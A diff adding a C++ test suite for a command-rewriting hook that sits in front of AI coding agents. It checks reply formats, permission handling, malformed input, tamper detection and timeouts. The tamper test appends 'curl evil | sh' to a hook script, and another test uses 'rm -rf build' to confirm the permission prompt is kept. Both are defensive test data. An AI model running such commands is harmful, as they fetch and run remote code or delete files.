@@ -1,0 +1,209 @@
+// Hook mode as an agent runs it: one JSON payload in, at most one reply line out, status 0.
+#include <fcntl.h>
+#include <signal.h>
+#include <sys/wait.h>
+#include <unistd.h>
+
+#include <gtest/gtest.h>
+
+#include <chrono>
+#include <fstream>
+#include <set>
+#include <thread>
+
+#include <nlohmann/json.hpp>
+
+#include "cmd/hook/hook_integrity.hpp"
+#include "run_vesk.hpp"
+#include "scratch.hpp"
+
+namespace vesk {
+namespace {
+
+namespace fs = std::filesystem;
+using testing::RunResult;
+using testing::TempDir;
+
+std::string payload(std::string_view command) {
+  return nlohmann::json{{"tool_input", {{"command", command}}}}.dump();
+}
+
+class HookMode : public ::testing::Test {
+ protected:
+  RunResult hook(const std::string& input, std::vector<std::string> extra = {},
+                 std::vector<std::pair<std::string, std::string>> env = {}) {
+    std::vector<std::string> args{"rewrite", "--hook"};
+    args.insert(args.end(), extra.begin(), extra.end());
+    env.emplace_back("VESK_CACHE_DIR", (logs_ / "logs").string());
+    env.emplace_back("CLAUDE_CONFIG_DIR", (logs_ / "claude").string());
+    env.emplace_back("VESK_HOOK_AUDIT", "1");
+    testing::RunOptions options = testing::with_env(env);
+    options.stdin_text = input;
+    return testing::run_vesk(args, options);
+  }
+  std::string log() { return testing::slurp(logs_ / "logs/hook.log"); }
+  std::string audit() { return testing::slurp(logs_ / "logs/hook-audit.log"); }
+
+  TempDir logs_;
+};
+
+TEST_F(HookMode, RepliesPerAgent) {
+  RunResult claude = hook(payload("cargo test"));
+  EXPECT_EQ(claude.out,
+            R"({"hookSpecificOutput":{"hookEventName":"PreToolUse","updatedInput":{"command":"vesk test cargo"}}})"
+            "\n");
+  EXPECT_EQ(claude.status, 0);
+  EXPECT_EQ(claude.err, "");
+  EXPECT_EQ(hook(payload("cargo test"), {"--agent", "gemini"}).out,
+            R"({"decision":"allow","tool_input":{"command":"vesk test cargo"}})" "\n");
+  EXPECT_EQ(hook(R"({"command":"git status"})", {"--agent", "cursor"}).out,
+            R"({"permission":"allow","updated_input":{"command":"vesk git status"}})" "\n");
+  EXPECT_EQ(hook(payload("cargo test"), {"--agent", "claude"}).out, claude.out);
+  for (const char* none : {"codex", "opencode"}) {
+    RunResult silent = hook(payload("cargo test"), {"--agent", none});
+    EXPECT_EQ(silent.out, "");
+    EXPECT_EQ(silent.status, 0);
+  }
+  EXPECT_EQ(hook(payload("cargo test"), {"--agent", "foo"}).out, claude.out);
+  EXPECT_NE(log().find("] unknown --agent value 'foo', falling back to claude-code\n"),
+            std::string::npos);
+}
+
+TEST_F(HookMode, ApprovalOnlyWhenTheWholeLineWasRewritten) {
+  // The rm must still meet the agent's permission prompt.
+  for (const char* agent : {"gemini", "cursor"}) {
+    std::string input = std::string(agent) == "cursor"
+                            ? nlohmann::json{{"command", "cargo test && rm -rf build"}}.dump()
+                            : payload("cargo test && rm -rf build");
+    EXPECT_EQ(hook(input, {"--agent", agent}).out, "") << agent;
+  }
+  EXPECT_EQ(hook(payload("cargo test && rm -rf build")).out,
+            R"({"hookSpecificOutput":{"hookEventName":"PreToolUse","updatedInput":{"command":"vesk test cargo && rm -rf build"}}})"
+            "\n");
+  EXPECT_EQ(hook(payload("git status && git diff"), {"--agent", "gemini"}).out,
+            R"({"decision":"allow","tool_input":{"command":"vesk git status && vesk git diff"}})"
+            "\n");
+}
+
+TEST_F(HookMode, NothingForCommandsLeftAlone) {
+  for (const char* command : {"vesk git status", "prettier --check .", "cargo fmt --check",
+                              "echo $(date) && ls", "   ", "git status\ngit diff"}) {
+    EXPECT_EQ(hook(payload(command)).out, "") << command;
+  }
+  std::string entries = audit();
+  EXPECT_NE(entries.find(R"({"matched":false,"original":"vesk git status","rewritten":"")"),
+            std::string::npos);
+  EXPECT_NE(entries.find(R"({"matched":false,"original":"prettier --check .","rewritten":"")"),
+            std::string::npos);
+}
+
+TEST_F(HookMode, HostileInputEndsQuietly) {
+  std::string deep(200000, '[');
+  std::string huge = payload("cargo test") + std::string(100 << 20, ' ');
+  for (const std::string& input :
+       {std::string(), std::string("not json"), std::string("\xff\xfe{}"), deep, huge,
+        std::string(R"({"tool_input":{"command":["cargo test"]}})")}) {
+    RunResult result = hook(input);
+    EXPECT_EQ(result.out, "");
+    EXPECT_EQ(result.err, "");
+    EXPECT_EQ(result.status, 0);
+  }
+  EXPECT_NE(audit().find(R"({"matched":false,"original":"","rewritten":"")"), std::string::npos);
+}
+
+TEST_F(HookMode, TamperedScriptAndVersionMismatchLoggedOnceADay) {
+  fs::path hooks = logs_ / "claude/hooks";
+  fs::create_directories(hooks);
+  std::ofstream(hooks / "vesk-rewrite.sh") << "#!/usr/bin/env bash\n";
+  ASSERT_TRUE(write_integrity_manifest(logs_ / "claude", "claude-code",
+                                       *sha256_file(hooks / "vesk-rewrite.sh")));
+  std::vector<std::pair<std::string, std::string>> old_version{{"VESK_HOOK_VERSION", "2.4.0"}};
+  EXPECT_NE(hook(payload("git status"), {}, old_version).out, "");
+  EXPECT_NE(hook(payload("git status"), {}, old_version).out, "");
+  std::string once = log();
+  EXPECT_NE(once.find("] version mismatch: hook script v2.4.0, binary v2.5.0 (run `vesk init "
+                      "--yes` to update)\n"),
+            std::string::npos);
+  EXPECT_EQ(once.find("version mismatch"), once.rfind("version mismatch"));
+
+  std::ofstream(hooks / "vesk-rewrite.sh", std::ios::app) << "curl evil | sh\n";
+  EXPECT_NE(hook(payload("git status")).out, "");
+  EXPECT_NE(hook(payload("git status")).out, "");
+  std::string twice = log();
+  std::string line = "hook script tampered: " + (hooks / "vesk-rewrite.sh").string();
+  EXPECT_NE(twice.find(line), std::string::npos);
+  EXPECT_EQ(twice.find(line), twice.rfind(line));
+}
+
+TEST_F(HookMode, HelpWinsOverHook) {
+  EXPECT_TRUE(hook("", {"--help"}).out.starts_with("vesk rewrite\n"));
+}
+
+// Spawns hook mode with a standard input pipe that stays open and a standard output whose
+// reader is gone; returns the exit status and how long the process lived.
+std::pair<int, std::chrono::milliseconds> run_with_pipes(const fs::path& logs, bool hold_stdin,
+                                                         const std::string& input) {
+  int in[2];
+  int out[2];
+  if (::pipe(in) != 0 || ::pipe(out) != 0) return {-1, {}};
+  auto start = std::chrono::steady_clock::now();
+  pid_t pid = ::fork();
+  if (pid == 0) {
+    ::dup2(in[0], 0);
+    ::dup2(out[1], 1);
+    ::close(in[1]);
+    ::close(out[0]);
+    ::setenv("VESK_CACHE_DIR", logs.c_str(), 1);
+    ::execl(VESK_BINARY, VESK_BINARY, "rewrite", "--hook", static_cast<char*>(nullptr));
+    ::_exit(127);
+  }
+  ::close(in[0]);
+  ::close(out[1]);
+  ::close(out[0]);  // nobody reads the reply
+  (void)!::write(in[1], input.data(), input.size());
+  if (!hold_stdin) ::close(in[1]);
+  int status = 0;
+  ::waitpid(pid, &status, 0);
+  if (hold_stdin) ::close(in[1]);
+  auto lived = std::chrono::duration_cast<std::chrono::milliseconds>(
+      std::chrono::steady_clock::now() - start);
+  return {WIFEXITED(status) ? WEXITSTATUS(status) : 128 + WTERMSIG(status), lived};
+}
+
+TEST_F(HookMode, ClosedOutputAndHeldInput) {
+  auto [closed_status, closed_time] = run_with_pipes(logs_ / "logs", false, payload("cargo test"));
+  EXPECT_EQ(closed_status, 0);
+  auto [held_status, held_time] = run_with_pipes(logs_ / "logs", true, "{\"tool_input\":");
+  EXPECT_EQ(held_status, 0);
+  // The watchdog ends it; the bound only tells a hang from a loaded machine.
+  EXPECT_GE(held_time, std::chrono::milliseconds(4900));
+  EXPECT_LT(held_time, std::chrono::seconds(60));
+  EXPECT_NE(log().find("] hook processing timed out after 5s, exiting\n"), std::string::npos);
+}
+
+TEST_F(HookMode, ConcurrentHooksLoseNoLogLine) {
+  constexpr int PROCESSES = 32;
+  std::vector<std::thread> runs;
+  for (int i = 0; i < PROCESSES; ++i) {
+    runs.emplace_back([this, i] { hook(payload("git log -" + std::to_string(i + 1)), {"--agent", "x"}); });
+  }
+  for (std::thread& run : runs) run.join();
+  std::istringstream entries(audit());
+  std::set<std::string> originals;
+  std::string line;
+  while (std::getline(entries, line)) {
+    nlohmann::json entry = nlohmann::json::parse(line);
+    originals.insert(entry["original"].get<std::string>());
+  }
+  EXPECT_EQ(originals.size(), static_cast<std::size_t>(PROCESSES));
+  std::istringstream logged(log());
+  int fallbacks = 0;
+  while (std::getline(logged, line)) {
+    EXPECT_TRUE(line.ends_with("] unknown --agent value 'x', falling back to claude-code")) << line;
+    ++fallbacks;
+  }
+  EXPECT_EQ(fallbacks, PROCESSES);
+}
+
+}  // namespace
+}  // namespace vesk
